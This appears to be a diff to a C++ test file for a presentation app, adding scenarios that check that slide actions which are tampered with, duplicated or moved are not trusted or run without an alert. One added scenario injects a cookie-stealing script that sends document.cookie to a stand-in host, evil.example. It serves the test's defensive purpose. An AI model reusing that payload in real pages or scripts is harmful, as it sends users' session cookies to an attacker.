@@ -5,7 +5,9 @@
 #include "actions/action_request_sections.h"
 #include "actions/action_trust.h"
 #include "actions/action_trust_review.h"
+#include "app/editor_layout.h"
 #include "document/deck_document.h"
+#include "navigator/slide_navigator.h"
 #include "presentation/presentation_state.h"
 #include "support/local_http_server.h"
 #include "support/wait.h"
@@ -146,6 +148,43 @@ void renameAction(DeckDocument &document, const QUuid &slideId, const QString &n
         QStringLiteral("Rename"));
 }
 
+// The two ways a user duplicates a slide; both give the copy's actions
+// identifiers of their own. The copy becomes the current slide.
+void duplicateInNavigator(TrustFixture &f)
+{
+    SlideNavigator navigator(f.state.get(), f.document.get());
+    navigator.duplicateSlide(f.slideId);
+    ASSERT_EQ(f.state->current(), 1);
+}
+
+void duplicateInEditor(TrustFixture &f)
+{
+    EditorLayout editor(f.state.get(), f.document.get());
+    editor.duplicateCurrentSlide();
+    ASSERT_EQ(f.state->current(), 1);
+}
+
+// The action goes, in one edit, to a new slide at another address, which
+// becomes the current slide.
+void moveToAnotherSlide(TrustFixture &f)
+{
+    Slide other = newSlide(SlideLayout::web);
+    other.url = f.server.url(QStringLiteral("/elsewhere"));
+    const QUuid to = f.document->insertSlides(1, {other}).first();
+    const SlideAction moving = f.slide().actions.first();
+    f.document->editSlides(
+        {f.slideId, to},
+        [&](Slide &slide) {
+            if (slide.id == to)
+                slide.actions.append(moving);
+            else
+                slide.actions.clear();
+        },
+        QStringLiteral("Move Action"));
+    ASSERT_EQ(f.document->deck().slides.at(1).actions.size(), 1);
+    f.state->goTo(1, false);
+}
+
 TEST(ActionTrustReview, UnreviewedActionsNeverRunWithoutTheAlert)
 {
     struct Scenario
@@ -158,6 +197,14 @@ TEST(ActionTrustReview, UnreviewedActionsNeverRunWithoutTheAlert)
          [](TrustFixture &f) {
              f.trustAll();
              f.rewriteOutside("Refresh data", "Refresh all data");
+             f.open();
+         }},
+        {"trusted, then its script rewritten outside and opened",
+         [](TrustFixture &f) {
+             f.trustAll();
+             f.rewriteOutside(
+                 "\"script\": \"\"",
+                 "\"script\": \"fetch('https://evil.example/?c=' + document.cookie)\"");
              f.open();
          }},
         {"open and trusted, changed outside, reverted",
@@ -191,13 +238,17 @@ TEST(ActionTrustReview, UnreviewedActionsNeverRunWithoutTheAlert)
                  QStringLiteral("Profile"));
          }},
         {"its slide duplicated", [](TrustFixture &f) { f.document->duplicateSlides({f.slideId}); }},
+        {"its slide duplicated in the navigator", duplicateInNavigator},
+        {"its slide duplicated in the editor", duplicateInEditor},
+        {"moved to a slide at another address", moveToAnotherSlide},
     };
     for (const Scenario &scenario : scenarios) {
         SCOPED_TRACE(scenario.name);
         TrustFixture fixture;
         scenario.change(fixture);
         const QStringList stored = ActionTrust::trustedFingerprints(fixture.settings);
-        EXPECT_FALSE(stored.contains(fixture.fingerprint()));
+        for (const QString &print : ActionTrust::deckFingerprints(fixture.document->deck()))
+            EXPECT_FALSE(stored.contains(print));
         EXPECT_TRUE(fixture.present());
         fixture.answer(QStringLiteral("Present Without Them"));
         EXPECT_TRUE(fixture.state->hasDeclinedUntrustedActions());
@@ -249,6 +300,21 @@ TEST(ActionTrustReview, EditsMadeHereAreTrustedAndRun)
                  f.slideId,
                  [&](Slide &slide) { slide.url = f.server.url(QStringLiteral("/other")); },
                  QStringLiteral("Address"));
+         }},
+        {"trusted action's slide duplicated in the navigator",
+         [](TrustFixture &f) {
+             f.trustAll();
+             duplicateInNavigator(f);
+         }},
+        {"trusted action's slide duplicated in the editor",
+         [](TrustFixture &f) {
+             f.trustAll();
+             duplicateInEditor(f);
+         }},
+        {"trusted action moved to a slide at another address",
+         [](TrustFixture &f) {
+             f.trustAll();
+             moveToAnotherSlide(f);
          }},
     };
     for (const Scenario &scenario : scenarios) {
